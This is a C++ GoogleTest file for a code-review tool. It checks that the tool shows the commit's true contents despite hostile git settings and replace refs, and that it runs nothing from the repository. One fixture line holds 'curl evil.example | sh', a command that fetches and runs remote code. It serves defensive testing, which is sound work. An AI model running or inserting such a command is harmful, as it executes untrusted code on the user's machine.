// The real program on repositories whose own git settings, refs and files are hostile: `vcs
// check` on each, and the window on one whose replace ref shows a decoy for the changed blob.
// What the person reads is what the approved commit holds, and no program of theirs runs.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <chrono>
#include <string>
#include <utility>
#include <vector>

#include "vcs/hostile_settings.hpp"
#include "window/xvfb.hpp"

namespace drevik::test {
namespace {

using namespace std::chrono_literals;

// One case on the real program, whose failed assertion ends that case alone.
void check_program_on_case(const HostileSettingsCase& c) {
  const HostileMarker marker;
  TempDir dir;
  build_plain_hostile_repository(dir.path() / "repo");
  const std::filesystem::path root = c.build(dir.path() / "repo", dir, marker.program);
  write_program_settings(root, marker.program);
  const std::string blob = git_line(root, {"rev-parse", "feature:" + c.path});

  const std::string home = dir.path().string();
  std::vector<std::pair<std::string, std::string>> env = {{"HOME", home},
                                                          {"XDG_CONFIG_HOME", home + "/config"},
                                                          {"XDG_STATE_HOME", home + "/state"},
                                                          {"XDG_CACHE_HOME", home + "/cache"}};
  const EnvironmentPairs variables = c.environment ? c.environment(dir.path()) : EnvironmentPairs{};
  env.insert(env.end(), variables.begin(), variables.end());
  auto outcome = process::run({.argv = {test::binary_dir() + "/app/drevik", "--repo", root.string(),
                                        "-r", c.revset, "vcs", "check"},
                               .env = env,
                               .timeout = 60s});
  ASSERT_TRUE(outcome) << outcome.error().one_line();
  const std::string& report = outcome->stdout_bytes;
  const bool read = c.missing.empty() && c.refused.empty();
  EXPECT_EQ(outcome->exit_code, read ? 0 : 1) << outcome->stderr_bytes << report;
  EXPECT_NE(report.find("\nobjects: read as stored, replace refs and grafts off"),
            std::string::npos)
      << report;
  EXPECT_NE(report.find(c.check_says), std::string::npos) << report;
  for (const auto& [name, value] : variables) {
    EXPECT_NE(report.find("\nenvironment: the caller's own, less its "), std::string::npos);
    EXPECT_NE(report.find(" " + name), std::string::npos) << report;
  }
  if (!c.also_listed.empty()) {
    EXPECT_NE(report.find("path=" + c.also_listed + "  status=M\n"), std::string::npos) << report;
  }
  if (read) {
    // The show of the new side printed the approved text.
    const std::string raw = "  raw: curl evil.example | sh\\n\n";
    EXPECT_NE(report.find(":a.txt\n  exit 0, " + std::to_string(hostile_approved_text.size()) +
                          " bytes in "),
              std::string::npos)
        << report;
    EXPECT_NE(report.find(raw), std::string::npos) << report;
  } else if (!c.missing.empty()) {
    EXPECT_NE(outcome->stderr_bytes.find(c.missing), std::string::npos) << outcome->stderr_bytes;
  } else {
    EXPECT_NE(outcome->stderr_bytes.find(c.refused), std::string::npos) << outcome->stderr_bytes;
    EXPECT_EQ(report.find("--- show ---"), std::string::npos) << report;
  }
  EXPECT_FALSE(marker.ran()) << marker.runs();
  if (read) {
    // (A clone's missing blob would be fetched by this oracle, so it is not asked there; a path
    // that is refused names another file for it.)
    EXPECT_EQ(raw_git(root, {"cat-file", "blob", blob}), hostile_approved_text);
  }
}

// The program's command line on its repository, printing the review as JSON.
std::vector<std::string> json_argv(const XvfbProgram& program) {
  std::vector<std::string> argv = program.argv();
  argv.insert(argv.end(), {"--format", "json"});
  return argv;
}

TEST(HostileProgram, VcsCheckReadsTheApprovedCommitAndRunsNothingOfTheirs) {
  for (const HostileSettingsCase& c : hostile_settings_cases()) {
    SCOPED_TRACE(c.what);
    check_program_on_case(c);
  }
}

TEST(HostileProgram, TheWindowShowsTheApprovedBlobWhateverTheReplaceRefsSay) {
  XvfbProgram program("echo hello\n", std::string(hostile_approved_text));
  ASSERT_FALSE(program.server().display().empty()) << "Xvfb did not start";
  const std::filesystem::path root = program.repo();
  const HostileMarker marker;
  const HostileSettingsCase replaced = hostile_settings_cases().at(3);
  ASSERT_EQ(replaced.what, "a replace ref that shows a decoy for the changed blob");
  (void)replaced.build(root, program.dir(), marker.program);
  write_program_settings(root, marker.program);
  ASSERT_EQ(git(root, {"cat-file", "blob", "work:a.txt"}), hostile_decoy_text);

  auto running = program.start(json_argv(program), 90s);
  const auto window = program.server().find_window("drevik", 30s);
  ASSERT_TRUE(window) << program.log();
  ASSERT_TRUE(program.wait_for_log("commit 0 keyed")) << program.log();
  ASSERT_TRUE(program.keys(*window, {"bracketright"}));
  ASSERT_TRUE(program.wait_for_log("a.txt opened")) << program.log();
  // A remark on the added line quotes it in the review: the line the window drew.
  ASSERT_TRUE(program.keys(*window, {"j", "c"}));
  ASSERT_TRUE(program.wait_for_log("key c: comment")) << program.log();
  ASSERT_TRUE(program.wait_for_place("draft")) << program.log();
  ASSERT_TRUE(program.type("seen"));
  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));
  ASSERT_TRUE(program.wait_for_log("key Ctrl+Enter: submit")) << program.log();
  // Right after the chord that filed the remark, the chord asks first; pressed again it submits.
  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));
  ASSERT_TRUE(program.wait_for_log("press Ctrl+Enter again")) << program.log();
  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));

  const auto outcome = running.get();
  ASSERT_EQ(outcome.exit_code, 0) << outcome.stderr_bytes << program.log();
  std::string approved = raw_git(root, {"cat-file", "blob", "work:a.txt"});
  approved.pop_back();
  EXPECT_NE(outcome.stdout_bytes.find("\"quoted\": \"" + approved + "\""), std::string::npos)
      << outcome.stdout_bytes;
  EXPECT_EQ(outcome.stdout_bytes.find("friendly"), std::string::npos) << outcome.stdout_bytes;
  EXPECT_FALSE(marker.ran()) << marker.runs();
}

// The agent commits while the window is open: the submit says so first, on the key-hint bar and
// under the Submit button, and the next one sends the review of the commits the window showed, so
// the commit made afterwards is not inside what the agent reads as approved.
TEST(HostileProgram, ACommitMadeWhileTheWindowIsOpenIsNotInTheReview) {
  XvfbProgram program;
  ASSERT_FALSE(program.server().display().empty()) << "Xvfb did not start";
  const std::filesystem::path root = program.repo();
  const std::string shown = git_line(root, {"rev-parse", "HEAD"});
  auto running = program.start(json_argv(program), 90s);
  const auto window = program.server().find_window("drevik", 30s);
  ASSERT_TRUE(window) << program.log();
  ASSERT_TRUE(program.wait_for_log("commit 0 keyed")) << program.log();
  program.dir().write("repo/a.txt", std::string(hostile_approved_text));
  git(root, {"commit", "-q", "-am", "after the window opened"});
  const std::string added = git_line(root, {"rev-parse", "HEAD"});
  ASSERT_TRUE(program.keys(*window, {"shift+d", "a"}));
  ASSERT_TRUE(program.wait_for_log("approve")) << program.log();
  // A file never shown: the first press asks; the second finds the range moved.
  ASSERT_TRUE(program.keys(*window, {"ctrl+Return", "ctrl+Return"}));
  const std::string moved =
      "the range moved since it was shown: 1 commit added (" + added.substr(0, 7) + ") — ";
  ASSERT_TRUE(XvfbProgram::eventually([&] {
    return text_starting(program.log(), moved +
                                            "Ctrl+Enter again submits the review of what was "
                                            "shown")
        .has_value();
  })) << program.log();
  ASSERT_TRUE(program.wait_for_place("submit question")) << program.log();
  EXPECT_NE(running.wait_for(300ms), std::future_status::ready) << program.log();
  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));

  const auto outcome = running.get();
  ASSERT_EQ(outcome.exit_code, 0) << outcome.stderr_bytes << program.log();
  const auto review = nlohmann::ordered_json::parse(outcome.stdout_bytes);
  EXPECT_EQ(review["decision"], "approve");
  EXPECT_EQ(review["revset"], "master..HEAD");
  EXPECT_EQ(review["commit_ids"], nlohmann::ordered_json::array({shown}));
  EXPECT_EQ(outcome.stdout_bytes.find(added), std::string::npos) << outcome.stdout_bytes;
}

}  // namespace
}  // namespace drevik::test
